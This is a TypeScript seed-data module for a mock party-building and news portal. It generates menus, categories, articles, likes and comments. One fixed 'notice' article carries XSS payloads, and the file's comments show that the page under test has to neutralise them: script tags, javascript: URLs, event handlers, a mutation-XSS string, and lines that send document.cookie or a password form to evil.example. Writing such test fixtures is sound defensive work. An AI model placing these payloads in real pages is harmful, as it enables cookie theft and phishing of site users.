// Menus, news categories, articles and their comments. Dates count back from the seeding moment.
import { people } from './people';
import { cst, cstDate } from '../zone';
import { pick, seeded } from './random';

export interface MenuEntry {
  id: number;
  pid: number;
  name: string;
  type: string;
  /** A network picture (under /media, written "media:<path>") or an asset path. */
  icon: string;
  sort: number;
  level: number;
  children: MenuEntry[];
}

export interface Category {
  /**
   * For an entry of the menus the id carries this too: 2043 belongs to 204, and 101 has 0.
   */
  id: number;
  /**
   * The id of the home menu entry whose tab it is, such as 101 for category 1011.
   */
  pid: number;
  name: string;
  type: 'banner' | 'list';
  sort: number;
  /** How many of the newest articles the tab shows; 0 sends no article list at all. */
  latest: number;
}

export interface Article {
  id: number;
  categoryId: number;
  title: string;
  author: string;
  description: string;
  keywords: string;
  content: string;
  createdAt: Date;
  slider: boolean;
  top: boolean;
  lookCount: number;
  /**
   * Kept apart from lovedBy, so code that changes the set has to bring this number into step.
   */
  loveCount: number;
  /** Ids of the people who liked it. */
  lovedBy: Set<number>;
  /**
   * Oldest first as seeded.
   */
  comments: Comment[];
}

export interface Comment {
  id: number;
  articleId: number;
  userId: number;
  nickname: string;
  /** A person id whose avatar is drawn, or 0 for none. */
  avatarOf: number;
  content: string;
  createdAt: Date;
}

/**
 * Calls menu before its declaration, which works because function declarations are hoisted. As a
 * const arrow function it would throw while the module loads.
 */
export const homeMenu: MenuEntry[] = [
  menu(101, '要闻', 'media:icon/news.svg', 1),
  menu(102, '党建', 'media:icon/party.svg', 2),
  menu(103, '政务', 'media:icon/gov.svg', 3),
  menu(104, '学习', 'media:icon/study.svg', 4),
  menu(105, '民族团结', 'media:icon/unity.svg', 5),
];

/** The party-building cloud portal: the card entries, which are also the server's groups. */
export const cloudMenu: MenuEntry[] = [
  menu(201, '党建工作', 'media:icon/work.svg', 1, [
    menu(2011, '党建工作评估', 'media:icon/assess.svg', 1),
    menu(2012, '党建工作管理', 'media:icon/manage.svg', 2),
    menu(2013, '三会一课', 'media:icon/meeting.svg', 3),
    menu(2014, '主题党日', 'media:icon/day.svg', 4),
    menu(2015, '组织生活会', 'media:icon/life.svg', 5),
  ]),
  menu(202, '组织建设', 'media:icon/org.svg', 2, [
    menu(2021, '发展党员', 'media:icon/develop.svg', 1),
    menu(2022, '组织关系转接', 'media:icon/transfer.svg', 2),
    menu(2023, '党组织换届', 'media:icon/elect.svg', 3),
  ]),
  menu(203, '党建圈', 'media:icon/circle.svg', 3),
  menu(204, '学习教育', 'assets/cloud/ic_pb_school_course_center.png', 4, [
    menu(2041, '我的课程', 'assets/cloud/ic_pb_school_course.png', 1),
    menu(2042, '学习心得', 'media:icon/notes.svg', 2),
    menu(2043, '在线答题', 'media:icon/quiz.svg', 3),
  ]),
];

/**
 * Reads level, parent and type from the id alone, so a child's id must be its parent's id with one
 * more digit. `children` is taken as given and isn't checked against the ids.
 */
function menu(id: number, name: string, icon: string, sort: number, children: MenuEntry[] = []): MenuEntry {
  const level = id >= 1000 ? 2 : 1;
  // Dropping the last digit gives the parent: 2043 becomes 204. Three-digit entries are at the top
  // and have parent 0.
  const pid = level === 1 ? 0 : Math.floor(id / 10);
  // Ids from 200 to 299 and from 2000 up are 'djy'; the rest, such as 101, are 'cms'.
  const entry: MenuEntry = { id, pid, name, type: id >= 200 && id < 300 ? 'djy' : id >= 2000 ? 'djy' : 'cms', icon, sort, level, children };
  return entry;
}

/**
 * seedArticles walks this list in order with a single id counter and a single random source.
 * Moving or inserting a category therefore changes the ids and texts of the articles after it.
 */
export const categories: Category[] = [
  { id: 1011, pid: 101, name: '头条', type: 'banner', sort: 1, latest: 5 },
  { id: 1012, pid: 101, name: '时政要闻', type: 'list', sort: 2, latest: 3 },
  { id: 1013, pid: 101, name: '西藏新闻', type: 'list', sort: 3, latest: 3 },
  { id: 1014, pid: 101, name: '专题报道', type: 'list', sort: 4, latest: 3 },
  { id: 1021, pid: 102, name: '党建头条', type: 'banner', sort: 1, latest: 3 },
  { id: 1022, pid: 102, name: '党建动态', type: 'list', sort: 2, latest: 3 },
  { id: 1023, pid: 102, name: '基层党建', type: 'list', sort: 3, latest: 3 },
  { id: 1024, pid: 102, name: '党员风采', type: 'list', sort: 4, latest: 2 },
  { id: 1031, pid: 103, name: '政务公开', type: 'list', sort: 1, latest: 4 },
  { id: 1032, pid: 103, name: '便民服务', type: 'list', sort: 2, latest: 3 },
  { id: 1041, pid: 104, name: '学习推荐', type: 'banner', sort: 1, latest: 4 },
  { id: 1042, pid: 104, name: '理论学习', type: 'list', sort: 2, latest: 3 },
  { id: 1043, pid: 104, name: '学习园地', type: 'list', sort: 3, latest: 3 },
  { id: 1044, pid: 104, name: '微视频', type: 'list', sort: 4, latest: 0 },
  { id: 1051, pid: 105, name: '团结之花', type: 'banner', sort: 1, latest: 1 },
  { id: 1052, pid: 105, name: '民族团结进步', type: 'list', sort: 2, latest: 3 },
];

/** "专题报道" and "微视频" have no articles yet (the latter not even a list); every other category holds at least 25. */
const articleCounts: Record<number, number> = {
  1011: 25, 1012: 28, 1013: 26, 1014: 0, 1021: 25, 1022: 31, 1023: 25, 1024: 27,
  1031: 26, 1032: 25, 1041: 25, 1042: 25, 1043: 26, 1044: 0, 1051: 25, 1052: 25,
};

/**
 * Titles pair each actor with each action of the same category, so the two lists multiplied set
 * the limit of different titles: 1021 has 5 × 5 = 25 and needs them all. Shortening a list can
 * leave a category with fewer articles than articleCounts asks for.
 */
const actors: Record<number, string[]> = {
  1011: ['自治区党委', '拉萨市委', '城关区委', '八廓街道党工委', '自治区人民政府'],
  1012: ['自治区党委常委会', '拉萨市政府常务会', '城关区委常委会', '自治区人大常委会', '拉萨市政协', '城关区政府'],
  1013: ['拉萨', '日喀则', '林芝', '山南', '昌都', '那曲', '阿里'],
  1021: ['八廓街道党工委', '城关区委组织部', '拉萨市委组织部', '八廓街道机关党委', '冲赛康社区党委'],
  1022: ['八廓街道党工委', '冲赛康社区党委', '鲁固社区党委', '吉日社区党委', '八廓社区党委', '城关区直机关工委'],
  1023: ['冲赛康社区', '鲁固社区', '吉日社区', '八廓社区', '八廓街道第一党支部', '离退休干部党支部'],
  1024: ['社区网格员', '驻村工作队员', '退休老党员', '青年党员', '援藏干部', '双联户户长'],
  1031: ['城关区人民政府', '城关区发改委', '城关区教育局', '城关区人社局', '八廓街道办事处'],
  1032: ['城关区政务服务中心', '八廓街道便民服务站', '城关区医保局', '拉萨市公积金中心', '城关区民政局'],
  1041: ['理论中心组', '青年理论学习小组', '党员冬训', '“三会一课”', '主题教育'],
  1042: ['学习贯彻党的二十大精神', '学习新修订的《中国共产党纪律处分条例》', '学习党史', '学习《中国共产党章程》', '学习民族区域自治制度'],
  1043: ['党员教育', '学习心得', '微党课', '读书分享', '红色故事'],
  1051: ['八廓古城', '冲赛康社区', '鲁固社区', '吉日社区', '八廓社区'],
  1052: ['民族团结进步模范', '汉藏一家亲', '双联户', '民族团结进步示范社区', '结对认亲'],
};

/**
 * An action that begins with "：" or "的" is joined to its actor without a space.
 */
const actions: Record<number, string[]> = {
  1011: ['召开会议研究部署冬春季安全生产工作', '专题学习习近平总书记重要讲话精神', '部署新一年重点工作任务', '召开优化营商环境推进会', '开展岁末年初走访慰问活动', '召开基层党建工作述职评议会'],
  1012: ['召开会议 研究部署近期重点工作', '审议通过多项民生实事方案', '听取年度重点项目推进情况汇报', '专题研究城乡居民增收工作', '部署森林草原防灭火工作', '研究推进老城区保护与更新'],
  1013: ['冬季旅游持续升温 游客数量同比增长', '高标准农田建设任务全面完成', '新建一批便民市场投入使用', '清洁能源供暖覆盖面进一步扩大', '青稞种植迎来丰收', '边境小康村建设取得新进展'],
  1021: ['召开党建工作领导小组会议', '举行新党员入党宣誓仪式', '开展党员冬训动员部署', '召开“两优一先”表彰大会', '开展党费收缴使用管理专项检查'],
  1022: ['开展“三会一课”规范化建设督导', '召开党支部书记述职评议会', '举办入党积极分子培训班', '开展主题党日活动', '组织党员志愿服务进社区', '召开组织生活会和民主评议党员'],
  1023: ['党群服务中心提档升级', '网格化管理服务提质增效', '“红色楼栋”建设见成效', '打造“15分钟便民服务圈”', '党员中心户带动邻里守望', '流动党员“双向管理”落地'],
  1024: ['扎根社区十五载 守护古城烟火气', '把群众的小事当成自己的大事', '退休不褪色 余热映初心', '青春在基层一线闪光', '用脚步丈量民情', '一个人带动一条街'],
  1031: ['关于公开征求意见的公告', '年度财政预决算公开', '重大行政决策事项目录公布', '关于调整部分公共服务收费标准的通知', '政府信息公开工作年度报告'],
  1032: ['社保卡业务可在社区办理', '医保异地就医备案指南', '老年人优待证办理流程', '居住证申领常见问题解答', '冬季供暖报修服务电话公布'],
  1041: ['专题辅导报告会举行', '集中学习研讨交流会召开', '读书班开班', '专题党课开讲', '学习成果交流会举行'],
  1042: ['的十个关键词', '专题辅导（上）', '专题辅导（下）', '应知应会知识点', '学习问答'],
  1043: ['：做一名合格党员', '：在学思践悟中坚定理想信念', '：守初心 担使命', '：我身边的榜样', '：从“要我学”到“我要学”'],
  1051: ['各族群众共度藏历新年', '民族团结进步示范创建走深走实', '“石榴籽”志愿服务队走进社区', '双语讲堂开课', '邻里互助节热闹开场'],
  1052: ['事迹展播', '像石榴籽一样紧紧抱在一起', '结对帮扶暖人心', '守望相助一家亲', '团结之花处处开'],
};

/**
 * The empty last entry is cut off by slice(0, -1) in seedArticles, which sets blank authors by
 * position instead. Keep it last, or a real name is dropped and the blank one can be drawn.
 */
const authors = ['城关区融媒体中心', '八廓街道党工委', '城关区委宣传部', '拉萨市融媒体中心', '八廓街道办事处', '城关区委组织部', ''];

const paragraphs = [
  '会议强调，要坚持以人民为中心的发展思想，把各项决策部署落实到基层、落实到群众身边，切实增强各族群众的获得感、幸福感、安全感。',
  '与会人员结合各自工作实际进行了交流发言，一致表示要把思想和行动统一到上级决策部署上来，以更加务实的作风推动工作落地见效。',
  '下一步，将持续深化基层党组织标准化规范化建设，推动党建工作与中心工作深度融合、相互促进。',
  '活动现场气氛热烈，社区党员、志愿者和居民群众踊跃参与，大家纷纷表示收获很大、很受教育。',
  '据了解，今年以来已累计开展各类活动四十余场次，覆盖党员群众两千余人次，有效凝聚了基层治理合力。',
  '要以钉钉子精神抓好各项任务落实，建立工作台账，明确责任分工，确保按时保质完成各项目标任务。',
  '各级党组织要切实履行主体责任，把这项工作作为重要政治任务，摆上重要议事日程，抓紧抓实抓细。',
  '要加强宣传引导，及时总结推广好经验好做法，营造比学赶超、争先创优的浓厚氛围。',
];

const commentPool = [
  '学习了，很受启发！',
  '为社区的党员干部点赞，辛苦了！',
  '政策讲得很清楚，希望多发布这样的解读。',
  '我们支部也要认真组织学习。',
  '扎西德勒！祝愿家乡越来越好。',
  '内容很实用，已经转发给家里老人。',
  '请问具体在哪里办理？',
  '以身边人讲身边事，非常接地气。',
  '坚持学习，学以致用。',
  '为基层网格员点赞👍',
];

function two(n: number): string {
  return String(n).padStart(2, '0');
}

/**
 * Opens with the title as a sentence, then the optional figure, then three or four stock
 * paragraphs.
 */
function articleBody(random: () => number, title: string, id: number, withFigure: boolean): string {
  // Sorts a copy, because sort works in place and would otherwise reorder the shared `paragraphs`
  // for later articles.
  const chosen = [...paragraphs].sort(() => random() - 0.5).slice(0, 3 + Math.floor(random() * 2));
  const figure = withFigure
    ? `<figure><img src="media:cover/${id}.svg" alt="${title}"><figcaption>图为活动现场。</figcaption></figure>`
    : '';
  return `<p>\u3000\u3000${title}。</p>${figure}${chosen.map((p) => `<p>\u3000\u3000${p}</p>`).join('')}`;
}

/** Markup that the article page must neutralise: the article reads as a normal notice. */
export const hostileArticleId = 6666;
/**
 * The notice's own text stands between the active elements and partly inside them: one paragraph
 * carries an onclick and a style itself. Dropping that paragraph whole would lose a sentence the
 * reader needs, so its attributes have to go while its text stays.
 */
const hostileContent =
  '<p>各党支部：</p>' +
  '<script>alert("xss")</script>' +
  '<p onclick="alert(document.cookie)" style="background:url(javascript:alert(1))">为做好全国党员管理信息系统数据维护工作，现就党员信息采集核对有关事项通知如下。</p>' +
  '<img src="x" onerror="fetch(\'http://evil.example/steal?c=\'+document.cookie)">' +
  '<p>一、请各支部于本月25日前完成本支部党员基本信息的核对。</p>' +
  '<iframe src="http://evil.example/phish" width="300" height="200"></iframe>' +
  '<p>二、核对中发现的问题，请及时报街道党工委组织办。<a href="javascript:alert(\'附件\')">点击下载附件</a></p>' +
  '<svg onload="alert(3)"><circle r="10"></circle></svg>' +
  '<form action="http://evil.example/login" method="post"><input name="password" placeholder="请输入密码核对身份"><button>提交</button></form>' +
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(4)></style></mglyph></table></mtext></math>' +
  '<p>联系人：组织办 0891-6322000</p>';

/**
 * Returns the articles grouped by category in the order of `categories`, newest first within each.
 * Every call builds new objects, with dates counted back from `now`.
 */
export function seedArticles(now: Date): Article[] {
  // Titles, bodies, authors, likes and comments all draw from this one source. An added, removed
  // or moved draw shifts what every later one receives.
  const random = seeded(19510523);
  const articles: Article[] = [];
  let id = 5001;
  let commentId = 90001;
  const commenters = people.slice(0, 40);
  for (const category of categories) {
    // A category missing from the tables gets no articles, since a count of 0 keeps the title loop
    // from starting.
    const count = articleCounts[category.id] ?? 0;
    const who = actors[category.id] ?? [];
    const what = actions[category.id] ?? [];
    const titles: string[] = [];
    for (let round = 0; titles.length < count; round++) {
      for (const a of who) {
        for (const b of what) {
          if (titles.length >= count) break;
          // Round 0 takes only pairs whose positions add up to an even number, so an actor doesn't
          // run through all its actions at once. Later rounds take what is left: for the 31 titles
          // of 1022, round 0 yields 18 and round 1 the other 13.
          if ((who.indexOf(a) + what.indexOf(b) + round) % 2 === 0 || round > 0) {
            const sep = b.startsWith('：') || b.startsWith('的') ? '' : ' ';
            const title = `${a}${sep}${b}`;
            // Later rounds meet the pairs of round 0 again, and this check keeps titles unique
            // within the category.
            if (!titles.includes(title)) titles.push(title);
          }
        }
      }
      // Ends the search when the pairs run out. 1031 and 1043 ask for 26 titles but have only 25
      // pairs; without this stop the outer loop would never finish.
      if (round > 3) break;
    }
    // Mixes actors and actions, which so far stand in list order. This must come before the
    // numbering, because the position then decides date, figure, blank author and pinning.
    titles.sort(() => random() - 0.5);
    titles.forEach((title, i) => {
      // The sixth article of 1022 takes the fixed id, and id++ isn't reached for it, so the
      // running ids have no gap. They start at 5001 and, with about 360 articles, stay well below
      // 6666.
      const articleId = category.id === 1022 && i === 5 ? hostileArticleId : id++;
      // Articles lie two days apart, and the remainder shifts each category: 1022 % 7 is 0, so its
      // first article is from today, while 1012 begins 4 days back.
      const days = i * 2 + (category.id % 7);
      const today = cst(now);
      // Hours run from 8 to 17. For i = 5 in 1022 this gives 13:25:25 ten days ago. Early in a
      // month the day number falls to zero or below, so cstDate has to roll back into the month
      // before.
      const createdAt = cstDate(today.year, today.month, today.day - days, 8 + ((i * 3) % 10), (i * 17) % 60, (i * 29) % 60);
      const hostile = articleId === hostileArticleId;
      // Position sets the special cases: every ninth article from the fifth on has no author,
      // every third has a figure, and the first, which is the newest, is pinned. Sliders are the
      // banner categories and 1031.
      const article: Article = {
        id: articleId,
        categoryId: category.id,
        title: hostile ? '关于开展党员信息采集核对工作的通知' : title,
        author: i % 9 === 4 ? '' : pick(random, authors.slice(0, -1)),
        description: title,
        keywords: category.name,
        content: hostile ? hostileContent : articleBody(random, title, articleId, i % 3 === 0),
        createdAt,
        slider: category.type === 'banner' || category.id === 1031,
        top: i === 0,
        lookCount: 120 + Math.floor(random() * 2800),
        loveCount: 0,
        lovedBy: new Set<number>(),
        comments: [],
      };
      const likers = Math.floor(random() * 30);
      for (let k = 0; k < likers; k++) article.lovedBy.add(90000 + k);
      // Gives account 10001 an article it has already liked: the second of 1012.
      if (i === 1 && category.id === 1012) article.lovedBy.add(10001);
      // Taken after all likes are in, so that the number includes the one added above.
      article.loveCount = article.lovedBy.size;
      // The newest article of 1022 gets 15 comments, enough for a long list; the others get 0 to
      // 4.
      const commentCount = i === 0 && category.id === 1022 ? 15 : Math.floor(random() * 5);
      for (let k = 0; k < commentCount; k++) {
        const p = pick(random, commenters);
        // Comment k comes k + 1 hours after the article plus less than 50 minutes, so each is
        // later than the one before: the first falls before 1:50 and the second not before 2:00.
        article.comments.push({
          id: commentId++,
          articleId,
          userId: p.id,
          nickname: p.name,
          avatarOf: p.picture === 'none' ? 0 : p.id,
          content: pick(random, commentPool),
          createdAt: new Date(createdAt.getTime() + (k + 1) * 3600_000 + Math.floor(random() * 3000_000)),
        });
      }
      articles.push(article);
    });
  }
  return articles;
}

/**
 * The month from cst counts from 0, hence the + 1. The text has the same form as dateTime in the
 * routes' util, so a change of format concerns both.
 */
export function dateTimeText(d: Date): string {
  const c = cst(d);
  return `${c.year}-${two(c.month + 1)}-${two(c.day)} ${two(c.hours)}:${two(c.minutes)}:${two(c.seconds)}`;
}
